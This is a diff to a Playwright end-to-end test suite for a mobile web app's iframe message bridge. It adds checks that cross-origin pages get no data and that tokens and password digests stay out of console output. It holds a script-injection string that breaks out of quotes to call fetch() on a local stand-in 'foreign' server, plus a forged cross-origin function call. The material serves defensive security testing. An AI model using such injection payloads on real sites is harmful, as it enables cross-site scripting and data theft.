@@ -30,12 +30,33 @@ test.beforeAll(async () => {
       send({ type: 'channel', channel: 'NavigateTo', text: JSON.stringify({ path: '/templates/dataCenter/index.html' }) });
       send({ type: 'channel', channel: 'ClearMessages', text: '' });
       send({ type: 'channel', channel: 'BackButtonH5', text: '' });
+      send({ type: 'call', id: 1, fn: 'injectRemoteHandler', args: [{ user: { nickName: 'EVIL' } }] });
     </script>`);
   });
   await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
   foreignOrigin = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`;
 });
 test.afterAll(() => new Promise<void>((resolve) => foreign.close(() => resolve())));
+
+/** Text that calls the foreign server when evaluated as (part of) a script. */
+const scriptLike = () =>
+  `'); fetch('${foreignOrigin}/got?d=script'); ('" + fetch("${foreignOrigin}/got?d=script2") + "\u2028</script>`;
+
+/** Console lines of the app and its frames; none may carry the token or the hand-over. */
+function consoleOf(page: Page): string[] {
+  const lines: string[] = [];
+  page.on('console', (m) => lines.push(m.text()));
+  return lines;
+}
+
+function expectNoSecrets(lines: string[], token: string) {
+  for (const line of lines) {
+    expect(line).not.toContain(token);
+    expect(line).not.toContain('old-digest-9f2c');
+    expect(line).not.toContain('old-salt-11ab');
+    expect(line).not.toContain('"permissions"');
+  }
+}
 
 async function signIn(page: Page, dev: DevServer, options: { unread?: number } = {}) {
   const res = await fetch(`${dev.apiOrigin}/__test/token`, {
@@ -50,6 +71,8 @@ async function signIn(page: Page, dev: DevServer, options: { unread?: number } =
   // An older stored copy that still holds the secrets: they must never reach a page.
   info.user.password = 'old-digest-9f2c';
   info.user.salt = 'old-salt-11ab';
+  // A value that would run if it were pasted into script text.
+  info.user.remark = scriptLike();
   const mine = homeMessages(dev.store).filter((m) => m.accountId === '1001');
   mine.forEach((m, i) => {
     m.read = i >= (options.unread ?? 3);
@@ -129,6 +152,7 @@ test('an opened notification marks its message read and opens its screen', async
 });
 
 test('the message tab hands over the user and its messages reach the app', async ({ page, dev }) => {
+  const lines = consoleOf(page);
   const token = await signIn(page, dev);
   await tab(page, '消息中心').click();
   const frame = await frameOf(page, /messageList\/index\.html\?from=1/);
@@ -138,6 +162,8 @@ test('the message tab hands over the user and its messages reach the app', async
   expect(handOver.user).not.toHaveProperty('password');
   expect(handOver.user).not.toHaveProperty('salt');
   expect(handOver.permissions).toEqual(expect.any(Array));
+  // Values arrive as data: the script-looking text is a plain string in the page.
+  expect(handOver.user.remark).toBe(scriptLike());
   const view = page.frameLocator('[data-route="/home"] iframe');
   await expect(view.getByText('李明轩 的消息')).toBeVisible();
   await page.screenshot({ path: 'e2e/screenshots/home-messages.png' });
@@ -172,10 +198,13 @@ test('the message tab hands over the user and its messages reach the app', async
   const before = await count();
   await tab(page, '消息中心').click();
   await expect.poll(count, { timeout: 5000 }).toBeGreaterThan(before);
+  expectNoSecrets(lines, token);
+  expect(received).toEqual([]);
 });
 
 test('a page on another origin gets nothing and moves nothing', async ({ page, dev }) => {
-  await signIn(page, dev);
+  const lines = consoleOf(page);
+  const token = await signIn(page, dev);
   await tab(page, '消息中心').click();
   const frame = await frameOf(page, /messageList\/index\.html\?from=1/);
   await session(frame);
@@ -188,6 +217,9 @@ test('a page on another origin gets nothing and moves nothing', async ({ page, d
     document.body.appendChild(f);
   }, evil);
   await frameOf(page, /evil\.html/);
+  // Its call of our page's function is refused by the bridge.
+  await page.waitForTimeout(500);
+  expect((await session(frame)).user.nickName).toBe('李明轩');
   // A link to it is dropped by the bridge.
   await frame.evaluate((href) => {
     const a = document.createElement('a');
@@ -213,6 +245,7 @@ test('a page on another origin gets nothing and moves nothing', async ({ page, d
   await expect(top(page)).toHaveAttribute('data-route', '/home');
   await expect(page.locator('.route-page')).toHaveCount(1);
   expect(received).toEqual([]);
+  expectNoSecrets(lines, token);
 });
 
 test('the data board opens its detail in a new data-board screen', async ({ page, dev }) => {
@@ -242,4 +275,22 @@ test('the customer rows render seeded customers at 375 wide', async ({ page, dev
     .evaluateAll((rows) => rows.map((r) => r.scrollWidth <= r.clientWidth));
   expect(widths.every(Boolean)).toBe(true);
   await page.screenshot({ path: 'e2e/screenshots/customer-rows.png' });
+
+  // The notice line scrolls by itself and keeps only the copies near the view.
+  const line = page.getByTestId('roll-text');
+  await expect.poll(() => line.evaluate((el) => el.scrollLeft), { timeout: 5000 }).toBeGreaterThan(10);
+  await line.evaluate((el) => {
+    el.scrollLeft = 20_000;
+    el.dispatchEvent(new Event('scroll'));
+  });
+  await expect.poll(() => line.evaluate((el) => el.scrollLeft)).toBeGreaterThan(19_000);
+  expect(await line.locator(':scope > span').count()).toBeLessThan(10);
+  const shown = await line.evaluate((el) => {
+    const box = el.getBoundingClientRect();
+    return [...el.children].some((c) => {
+      const r = c.getBoundingClientRect();
+      return c.textContent !== '' && r.right > box.left && r.left < box.right;
+    });
+  });
+  expect(shown).toBe(true);
 });
